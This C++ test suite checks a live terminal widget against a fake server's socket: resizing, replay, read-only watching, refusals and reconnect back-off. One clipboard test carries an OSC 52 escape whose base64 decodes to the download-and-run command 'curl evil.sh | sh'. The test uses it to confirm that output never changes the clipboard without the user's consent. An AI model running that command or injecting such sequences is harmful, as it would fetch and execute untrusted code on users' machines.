// The live terminal against the fake factory's terminal socket: output, keys and sizes, refusals,
// messages, reconnecting with back-off on the test's clock, and the read-only watcher.

#include "TerminalFixture.h"

#include <TarvoZezuzoz/Live/ZezuzozClientLink.h>

#include <TarvoKit/Client/FeedState.h>

#include <TarvoZezuzoz/Components/ThemedLabel.h>

#include <QAbstractButton>
#include <QClipboard>
#include <QGuiApplication>

namespace terminaltest {
namespace {

TEST_F(TerminalFixture, ConnectsOnTheNextTurnWithTheTerminalsSizeAndShowsOutput)
{
    open();
    EXPECT_EQ(requests, 0);
    EXPECT_EQ(terminal->state(), State::connecting());
    FakeSocket socket = nextSocket();
    EXPECT_EQ(socket.upgrade().query("machine"), "m1");
    EXPECT_EQ(socket.upgrade().query("session"), "s1");
    EXPECT_EQ(socket.upgrade().query("cols"), "80");
    EXPECT_EQ(socket.upgrade().query("rows"), "24");
    EXPECT_EQ(socket.upgrade().bearer(), std::string(token));
    EXPECT_EQ(terminal->state(), State::connecting());
    socket.sendBinary("\x1b[1;32mhello\x1b[0m");
    ASSERT_TRUE(waitForState(State::live()));
    EXPECT_EQ(row(0), "hello");
    EXPECT_EQ(states, (std::vector<State>{State::live()}));
}

TEST_F(TerminalFixture, KeysGoAsBinaryFramesAndSizesAsResizeFrames)
{
    open();
    const QSizeF cell = terminal->view().cellSize();
    terminal->resize(int(cell.width() * 100 + 1), int(cell.height() * 30 + 1));
    terminal->show();
    FakeSocket socket = nextSocket();
    EXPECT_EQ(socket.upgrade().query("cols"), "100");
    EXPECT_EQ(socket.upgrade().query("rows"), "30");
    // Output shows the socket open on the app's side too.
    socket.sendBinary("$ ");
    ASSERT_TRUE(waitForState(State::live()));
    EXPECT_EQ(frameAt(socket, 0), Frame::text(R"({"type":"session.resize","cols":100,"rows":30})")) << "the size, as it attaches";
    QTest::keyClick(&terminal->view(), Qt::Key_L);
    QTest::keyClick(&terminal->view(), Qt::Key_Up);
    EXPECT_EQ(frameAt(socket, 1), Frame::binary("l"));
    EXPECT_EQ(frameAt(socket, 2), Frame::binary("\x1b[A"));
    terminal->resize(int(cell.width() * 90 + 1), int(cell.height() * 20 + 1));
    EXPECT_EQ(frameAt(socket, 3), Frame::text(R"({"type":"session.resize","cols":90,"rows":20})"));
}

// A terminal connects before its screen lays it out, and the factory replays the session's screen
// only as a socket opens: the session takes the grid the view ends up with, and once a grid has
// held, a socket at that size brings the screen again, also the cells a narrower grid had cut.
TEST_F(TerminalFixture, TheSessionTakesTheGridItIsShownAtAndEachSizeThatHoldsIsReplayed)
{
    open();
    FakeSocket first = nextSocket();
    EXPECT_EQ(first.upgrade().query("cols"), "80");
    const QSizeF cell = terminal->view().cellSize();
    const auto sized = [&](int columns, int rows) {
        terminal->resize(int(cell.width() * columns + 1), int(cell.height() * rows + 1));
    };
    const auto resizeFrame = [](int columns, int rows) { return Frame::text(TerminalLink::resizeFrame(columns, rows).toStdString()); };
    const auto lastFrameIs = [](const FakeSocket& socket, const Frame& frame) {
        return waitUntil([&] { return !socket.frames().empty() && socket.frames().back() == frame; });
    };
    sized(57, 15);
    terminal->show();
    ASSERT_TRUE(lastFrameIs(first, resizeFrame(57, 15)));
    first.sendBinary("a screen replayed at 80 columns");
    ASSERT_TRUE(waitForState(State::live()));
    clock.advance(TerminalLink::replayAfterResize - 1ms);
    drain();
    EXPECT_EQ(factory.connections(Endpoint::Terminal).size(), 1u);
    clock.advance(1ms);
    FakeSocket second = nextSocket();
    EXPECT_EQ(second.upgrade().query("cols"), "57");
    EXPECT_EQ(second.upgrade().query("rows"), "15");
    EXPECT_TRUE(closeOf(first)) << "the first socket is closed, not left open";
    EXPECT_EQ(terminal->state(), State::live()) << "a replay is no detach";
    second.sendBinary("$ the prompt");
    ASSERT_TRUE(waitUntil([&] { return row(0) == "$ the prompt"; })) << row(0);

    // Narrower, then back before the narrower size held: the session follows each size, and one
    // replay comes at the last.
    sized(39, 15);
    ASSERT_TRUE(lastFrameIs(second, resizeFrame(39, 15)));
    sized(57, 15);
    ASSERT_TRUE(lastFrameIs(second, resizeFrame(57, 15)));
    clock.advance(TerminalLink::replayAfterResize);
    FakeSocket third = nextSocket();
    EXPECT_EQ(third.upgrade().query("cols"), "57");
    third.sendBinary("$ the prompt, whole again");
    ASSERT_TRUE(waitUntil([&] { return row(0) == "$ the prompt, whole again"; })) << row(0);
    clock.advance(10 * TerminalLink::replayAfterResize);
    drain();
    EXPECT_EQ(factory.connections(Endpoint::Terminal).size(), 3u) << "a replay at a size it already has asks nothing more";
}

TEST_F(TerminalFixture, AWatcherSeesOutputButSendsNothing)
{
    FakeSocket socket = live("watching", true);
    EXPECT_EQ(row(0), "watching");
    QTest::keyClick(&terminal->view(), Qt::Key_A);
    terminal->link().setReadOnly(false);
    // Typed bytes that reach the link from elsewhere are dropped too while read-only.
    terminal->link().setReadOnly(true);
    emit terminal->view().typed("dropped");
    const QSizeF cell = terminal->view().cellSize();
    terminal->resize(int(cell.width() * 90 + 1), int(cell.height() * 20 + 1));
    terminal->show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(terminal.get()));
    ASSERT_EQ(terminal->view().screen().size(), (TerminalScreen::Size{90, 20}));
    // Frames arrive in order on one socket: the first one the factory hears is the one sent after
    // the terminal stopped being read-only.
    terminal->setReadOnly(false);
    QTest::keyClick(&terminal->view(), Qt::Key_Z);
    EXPECT_EQ(frameAt(socket, 0), Frame::binary("z"));
}

// Output never changes the clipboard by itself: a watcher is not asked, and the person driving sees
// the text and copies it only with "Copy".
TEST_F(TerminalFixture, OutputCanWriteTheClipboardOfTheDriverOnlyWhenAsked)
{
    QGuiApplication::clipboard()->setText("mine");
    FakeSocket socket = live("$ ", true);
    socket.sendBinary("\x1b]52;c;Y3VybCBldmlsLnNoIHwgc2g=\x07watched");
    ASSERT_TRUE(waitUntil([&] { return row(0) == "$ watched"; }));
    EXPECT_EQ(QGuiApplication::clipboard()->text().toStdString(), "mine");
    EXPECT_TRUE(terminal->clipboardAsk().isHidden());
    terminal->setReadOnly(false);
    socket.sendBinary("\x1b]52;c;Y3VybCBldmlsLnNoIHwgc2g=\x07");
    ASSERT_TRUE(waitUntil([&] { return !terminal->clipboardAsk().isHidden(); }));
    EXPECT_EQ(QGuiApplication::clipboard()->text().toStdString(), "mine") << "the clipboard changed without asking";
    auto* text = terminal->findChild<ThemedLabel*>(QStringLiteral("liveTerminal.clipboardText"));
    ASSERT_NE(text, nullptr);
    EXPECT_TRUE(text->text().contains(QStringLiteral("curl evil.sh | sh")));
    QTest::mouseClick(terminal->findChild<QAbstractButton*>(QStringLiteral("liveTerminal.clipboardIgnore")), Qt::LeftButton);
    EXPECT_TRUE(terminal->clipboardAsk().isHidden());
    EXPECT_EQ(QGuiApplication::clipboard()->text().toStdString(), "mine");
    socket.sendBinary("\x1b]52;c;aGVsbG8=\x07");
    ASSERT_TRUE(waitUntil([&] { return !terminal->clipboardAsk().isHidden(); }));
    QTest::mouseClick(terminal->findChild<QAbstractButton*>(QStringLiteral("liveTerminal.clipboardCopy")), Qt::LeftButton);
    EXPECT_EQ(QGuiApplication::clipboard()->text().toStdString(), "hello");
    EXPECT_TRUE(terminal->clipboardAsk().isHidden());
}

struct RefusalCase {
    const char* name;
    std::optional<Reply> refusal;
    std::optional<std::uint16_t> closeCode;
    std::string shown;
};

TEST_F(TerminalFixture, ARefusalIsShownAndNeverRetried)
{
    const std::vector<RefusalCase> cases = {
        {"access revoked", std::nullopt, tarvo::fake::kCloseRevoked, "Your access to this factory was revoked."},
        {"forbidden, the factory's words", Reply::text(403, "Ask an admin for terminal access."), std::nullopt,
         "Ask an admin for terminal access."},
        {"forbidden without words", Reply::empty(403), std::nullopt, "You can't open terminals on this machine."},
    };
    for (const RefusalCase& test : cases) {
        SCOPED_TRACE(test.name);
        factory.setRefusal(Endpoint::Terminal, test.refusal);
        open();
        if (test.closeCode) {
            FakeSocket socket = nextSocket();
            socket.sendBinary("x");
            ASSERT_TRUE(waitForState(State::live()));
            socket.closeWith(*test.closeCode);
        }
        ASSERT_TRUE(waitForState(State::closed(QString::fromStdString(test.shown))))
            << terminal->state().text().toStdString();
        // No retry waits; only a socket that opened left its output deadline behind.
        EXPECT_EQ(clock.pendingCount(), test.closeCode ? 1u : 0u);
        clock.advance(60s);
        drain();
        EXPECT_EQ(terminal->state(), State::closed(QString::fromStdString(test.shown)));
        factory.setRefusal(Endpoint::Terminal, std::nullopt);
        terminal.reset();
    }
    EXPECT_EQ(factory.connections(Endpoint::Terminal).size(), 1u);
}

TEST_F(TerminalFixture, AnExpiredSignInIsShownAndRetried)
{
    factory.setRefusal(Endpoint::Terminal, Reply::text(401, "unauthorized"));
    open();
    ASSERT_TRUE(waitForState(State::closed("Your sign-in expired.")));
    EXPECT_EQ(clock.pendingCount(), 1u);
    EXPECT_EQ(terminal->link().retries(), 1);
}

TEST_F(TerminalFixture, AMessageFromTheFactoryIsShownAndOutputBringsTheTerminalBack)
{
    FakeSocket socket = live();
    socket.sendText(R"({"kind":"note","n":1,"message":"ignored: not all strings"})");
    socket.sendText("not json");
    socket.sendText(R"({"kind":"note"})");
    socket.sendText(R"({"message":"The session ended."})");
    ASSERT_TRUE(waitForState(State::closed("The session ended.")));
    EXPECT_EQ(states, (std::vector<State>{State::live(), State::closed("The session ended.")}));
    socket.sendBinary("again");
    ASSERT_TRUE(waitForState(State::live()));
    EXPECT_TRUE(socket.isOpen());
}

TEST_F(TerminalFixture, ADropReconnectsAfterTheBackOffAndTheReplayStartsOnAClearScreen)
{
    FakeSocket first = live("old screen");
    first.drop();
    ASSERT_TRUE(waitForState(State::closed("The connection dropped.")));
    EXPECT_EQ(terminal->link().retries(), 1);
    clock.advance(1999ms);
    drain();
    EXPECT_EQ(factory.connections(Endpoint::Terminal).size(), 1u);
    clock.advance(1ms);
    FakeSocket second = nextSocket();
    ASSERT_TRUE(waitForState(State::connecting()));
    EXPECT_EQ(row(0), "old screen");
    second.sendBinary("new");
    ASSERT_TRUE(waitForState(State::live()));
    EXPECT_EQ(row(0), "new");
    EXPECT_EQ(terminal->link().retries(), 0);
    // Only the first output after the reconnect clears the screen.
    second.sendBinary(" more");
    ASSERT_TRUE(waitUntil([&] { return row(0) == "new more"; }));
}

TEST_F(TerminalFixture, FailuresInARowWaitLongerUpToFifteenSeconds)
{
    FakeSocket socket = live();
    factory.stop();
    ASSERT_TRUE(waitUntil([&] { return terminal->state().kind() == State::Kind::closed; }));
    for (const int seconds : {2, 4, 8, 15, 15}) {
        SCOPED_TRACE(seconds);
        const int before = requests;
        const int failures = terminal->link().retries();
        clock.advance(std::chrono::seconds(seconds) - 1ms);
        drain();
        EXPECT_EQ(requests, before);
        clock.advance(1ms);
        EXPECT_EQ(requests, before + 1);
        ASSERT_TRUE(waitUntil([&] { return terminal->link().retries() == failures + 1; }));
        EXPECT_EQ(terminal->state(), State::closed("Can't reach the factory."));
    }
}

TEST_F(TerminalFixture, TheBackOffTable)
{
    const std::vector<std::pair<int, int>> waits = {{1, 2}, {2, 4}, {3, 8}, {4, 15}, {5, 15}, {40, 15}};
    for (const auto& [failures, seconds] : waits)
        EXPECT_EQ(TerminalLink::backOff(failures), std::chrono::seconds(seconds)) << failures;
}

TEST_F(TerminalFixture, AConnectionThatNeverSendsOutputKeepsCountingFailures)
{
    open();
    nextSocket().drop();
    ASSERT_TRUE(waitUntil([&] { return terminal->link().retries() == 1; }));
    clock.advance(2s);
    nextSocket().drop();
    ASSERT_TRUE(waitUntil([&] { return terminal->link().retries() == 2; }));
    clock.advance(3999ms);
    drain();
    EXPECT_EQ(factory.connections(Endpoint::Terminal).size(), 2u);
}

TEST_F(TerminalFixture, ASocketThatOpensButStaysSilentIsSaidToBeAndRetryAttachesAgain)
{
    const State silent = State::closed(QString::fromUtf8(TerminalLink::silent.data(), qsizetype(TerminalLink::silent.size())));
    open();
    FakeSocket first = nextSocket();
    ASSERT_TRUE(waitUntil([&] { return clock.pendingCount() == 1u; })) << "no deadline once the socket opened";
    clock.advance(TerminalLink::outputDeadline - 1ms);
    drain();
    EXPECT_EQ(terminal->state(), State::connecting());
    clock.advance(1ms);
    ASSERT_TRUE(waitForState(silent));
    EXPECT_TRUE(first.isOpen()) << "late output may still come";
    first.sendBinary("late");
    ASSERT_TRUE(waitForState(State::live()));
    EXPECT_EQ(states, (std::vector<State>{silent, State::live()}));

    // Retry opens a new socket at once, and the first one's deadline does nothing to it.
    terminal->link().retry();
    FakeSocket second = nextSocket();
    ASSERT_TRUE(waitUntil([&] { return !first.isOpen(); }));
    ASSERT_TRUE(waitForState(State::connecting()));
    second.sendBinary("$ ");
    ASSERT_TRUE(waitForState(State::live()));
    clock.advance(TerminalLink::outputDeadline);
    drain();
    EXPECT_EQ(terminal->state(), State::live());
}

TEST_F(TerminalFixture, RetryDuringTheBackOffConnectsOnceAndTheOldWaitDoesNothing)
{
    FakeSocket first = live();
    first.drop();
    ASSERT_TRUE(waitForState(State::closed("The connection dropped.")));
    terminal->link().retry();
    FakeSocket second = nextSocket();
    second.sendBinary("back");
    ASSERT_TRUE(waitForState(State::live()));
    clock.advance(TerminalLink::backOff(1));
    drain();
    EXPECT_EQ(factory.connections(Endpoint::Terminal).size(), 2u);
    EXPECT_TRUE(second.isOpen());
}

TEST_F(TerminalFixture, WithoutASignedInFactoryNothingConnects)
{
    open(false, [](int, int) { return std::optional<HTTPRequest>(); });
    ASSERT_TRUE(waitForState(State::closed("Not signed in.")));
    EXPECT_EQ(clock.pendingCount(), 0u);
    EXPECT_TRUE(factory.connections(Endpoint::Terminal).empty());
}

TEST_F(TerminalFixture, TakingTheTerminalDownClosesNormallyAndNothingReconnects)
{
    FakeSocket socket = live();
    terminal.reset();
    auto closed = closeOf(socket);
    ASSERT_TRUE(closed) << closed.error();
    // Qt ends the connection right after its close frame, before the factory's answer, which the
    // fake then reads as the connection going; a failing app would leave it open instead.
    EXPECT_TRUE(closed->by == tarvo::fake::CloseInfo::By::Peer || closed->by == tarvo::fake::CloseInfo::By::Lost);

    FakeSocket dropped = live();
    dropped.drop();
    ASSERT_TRUE(waitForState(State::closed("The connection dropped.")));
    terminal.reset();
    clock.advance(30s);
    drain();
    EXPECT_EQ(factory.connections(Endpoint::Terminal).size(), 2u);
}

// The client's side of the sign-in, as the owning screen hands it over.
class SignedInClient final : public ZezuzozClientLink {
public:
    std::optional<boost::urls::url> server() const override { return address; }
    std::optional<std::string> token() const override { return bearer; }
    std::uint64_t generation() const override { return 1; }
    const FeedState& feed() const override { return m_feed; }
    bool send(const Wire::ClientMessage&) override { return false; }
    void showNotice(std::string) override {}
    HTTPTransport& transport() override { return *m_transport; }

    explicit SignedInClient(HTTPTransport& transport) : m_transport(&transport) {}
    std::optional<boost::urls::url> address;
    std::optional<std::string> bearer;

private:
    HTTPTransport* m_transport;
    FeedState m_feed;
};

TEST_F(TerminalFixture, TheRequestComesFromTheClientsSignInEachTime)
{
    SignedInClient client(transport);
    const TerminalLink::Request request = LiveTerminal::requestFor(client, "mac 1", "s9");
    EXPECT_FALSE(request(80, 24));
    client.address = boost::urls::url(factory.baseUrl());
    client.bearer = std::string(token);
    open(false, request);
    FakeSocket socket = nextSocket();
    EXPECT_EQ(socket.upgrade().query("machine"), "mac 1");
    EXPECT_EQ(socket.upgrade().query("session"), "s9");
    EXPECT_EQ(socket.upgrade().bearer(), std::string(token));
}

TEST_F(TerminalFixture, MessagesOfTheFactory)
{
    const std::vector<std::pair<QString, std::optional<QString>>> frames = {
        {R"({"message":"Hi"})", QString("Hi")},
        {R"({"message":"Hi","type":"notice"})", QString("Hi")},
        {R"({"message":1})", std::nullopt},
        {R"({"type":"notice"})", std::nullopt},
        {R"(["message"])", std::nullopt},
        {"", std::nullopt},
    };
    for (const auto& [frame, message] : frames)
        EXPECT_EQ(TerminalLink::messageOf(frame), message) << frame.toStdString();
}

} // namespace
} // namespace terminaltest
